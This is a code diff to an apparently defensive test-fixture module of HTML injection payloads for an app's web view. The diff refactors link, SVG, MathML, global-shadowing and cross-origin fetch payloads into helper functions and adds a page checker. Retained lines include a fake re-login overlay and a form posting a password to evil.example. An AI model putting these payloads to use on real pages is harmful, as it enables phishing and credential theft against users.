@@ -62,6 +62,45 @@ for (const attempt of [
 document.body.dataset.done = '1'
 </script>`
 
+/**
+ * Markup that runs nothing but would take the page another way: link-bearing elements other
+ * than a plain link (a tap replaces the app's page), names that shadow the bridge and the
+ * kit's globals, SVG presentation attributes and media that fetch from elsewhere. `away` is
+ * where the links lead, `probe` the prefix of every address that would be fetched.
+ */
+export function secondPassPayloads(away: string, probe: string): string[] {
+  return [
+    `<map name="m"><area shape="rect" coords="0,0,300,300" href="${away}?area"></map><img usemap="#m" alt="地图" width="300" height="40">`,
+    `<svg width="120" height="30"><a href="${away}?svg-a"><text x="0" y="20">tap</text></a><a xlink:href="${away}?svg-xlink"><text x="60" y="20">tap</text></a></svg>`,
+    `<math><mi href="${away}?math">tap</mi><mrow href="${away}?math-row"><mn>1</mn></mrow></math>`,
+    ...BRIDGE_GLOBALS.map((name, i) => (i % 2 ? `<img name="${name}" alt="" width="1" height="1">` : `<p id="${name}">${name}</p>`)),
+    `<svg width="40" height="40"><rect width="9" height="9" fill="url(${probe}fill.svg#p)"/><rect width="9" height="9" stroke="url(${probe}stroke.svg#p)"/><rect width="9" height="9" mask="url(${probe}mask.svg#m)"/><g filter="url(${probe}filter.svg#f)"><rect width="9" height="9"/></g><g clip-path="url(${probe}clip.svg#c)"><rect width="9" height="9"/></g><path d="M0 0L9 9" marker-end="url(${probe}marker.svg#k)"/></svg>`,
+    // Media and prefetch to another origin: outside the app's origin, the policy refuses them.
+    `<video src="${probe}video.mp4" width="1" height="1"></video><audio src="${probe}audio.mp3"></audio><link rel="prefetch" href="${probe}prefetch.js">`,
+  ]
+}
+
+/**
+ * Runs in the page: links that would replace the app's page on a tap (anything with an
+ * address but a plain link opened apart, or a picture), and elements that stand where a
+ * bridge global is looked for. Self-contained, so that any driver can send it to the page.
+ */
+export function linksAndShadows(globals: readonly string[]): string[] {
+  const found: string[] = []
+  const XHTML = 'http://www.w3.org/1999/xhtml'
+  for (const el of document.body.querySelectorAll('*')) {
+    const address = el.getAttribute('href') ?? el.getAttribute('xlink:href')
+    if (address === null) continue
+    const picture = el.namespaceURI !== XHTML && (el.localName === 'image' || el.localName === 'feImage')
+    const plainLink = el.namespaceURI === XHTML && (el.localName === 'a' || el.localName === 'area')
+    const apart = plainLink && el.getAttribute('target') === '_blank' && /\bnoopener\b/.test(el.getAttribute('rel') ?? '')
+    if (!picture && !apart) found.push(`link that moves the page: <${el.localName} href="${address.slice(0, 50)}">`)
+  }
+  const w = window as unknown as Record<string, unknown>
+  for (const name of globals) if (w[name] instanceof Element) found.push(`element stands in for the global ${name}`)
+  return found
+}
+
 /** Markup payloads: several may share one text. */
 export const MARKUP_PAYLOADS: string[] = [
   `<script>${run('script')}</script>`,
@@ -116,16 +155,7 @@ export const MARKUP_PAYLOADS: string[] = [
   `<style>@import url(https://evil.example/import.css); body{display:none} header, [role="banner"], .screen-shell__bar{visibility:hidden}</style>`,
   `<div class="overlay-shape" style="position:fixed;top:0;left:0;right:0;bottom:0;width:100vw;height:100vh;z-index:2147483647;background:#fff;transform:translateY(-100px)">请重新登录</div>`,
   `<form action="https://evil.example/steal" method="post" target="_top"><input name="password" type="password" value="x"><button formaction="https://evil.example/steal2">登录</button></form>`,
-  // Link-bearing elements other than a plain link: a tap would replace the app's page.
-  `<map name="m"><area shape="rect" coords="0,0,300,300" href="${ESCAPED_URL}?area"></map><img usemap="#m" alt="地图" width="300" height="40">`,
-  `<svg width="120" height="30"><a href="${ESCAPED_URL}?svg-a"><text x="0" y="20">tap</text></a><a xlink:href="${ESCAPED_URL}?svg-xlink"><text x="60" y="20">tap</text></a></svg>`,
-  `<math><mi href="${ESCAPED_URL}?math">tap</mi><mrow href="${ESCAPED_URL}?math-row"><mn>1</mn></mrow></math>`,
-  // Names that shadow the bridge and the kit's globals.
-  ...BRIDGE_GLOBALS.map((name, i) => (i % 2 ? `<img name="${name}" alt="" width="1" height="1">` : `<p id="${name}">${name}</p>`)),
-  // SVG presentation attributes that fetch from elsewhere, outside img-src.
-  `<svg width="40" height="40"><rect width="9" height="9" fill="url(${FETCH_PROBE}fill.svg#p)"/><rect width="9" height="9" stroke="url(${FETCH_PROBE}stroke.svg#p)"/><rect width="9" height="9" mask="url(${FETCH_PROBE}mask.svg#m)"/><g filter="url(${FETCH_PROBE}filter.svg#f)"><rect width="9" height="9"/></g><g clip-path="url(${FETCH_PROBE}clip.svg#c)"><rect width="9" height="9"/></g><path d="M0 0L9 9" marker-end="url(${FETCH_PROBE}marker.svg#k)"/></svg>`,
-  // Media and prefetch to another origin: outside the app's origin, the policy refuses them.
-  `<video src="${FETCH_PROBE}video.mp4" width="1" height="1"></video><audio src="${FETCH_PROBE}audio.mp3"></audio><link rel="prefetch" href="${FETCH_PROBE}prefetch.js">`,
+  ...secondPassPayloads(ESCAPED_URL, FETCH_PROBE),
 ]
 
 /** Address payloads: a text that is only an address, for picture, link and frame fields. */
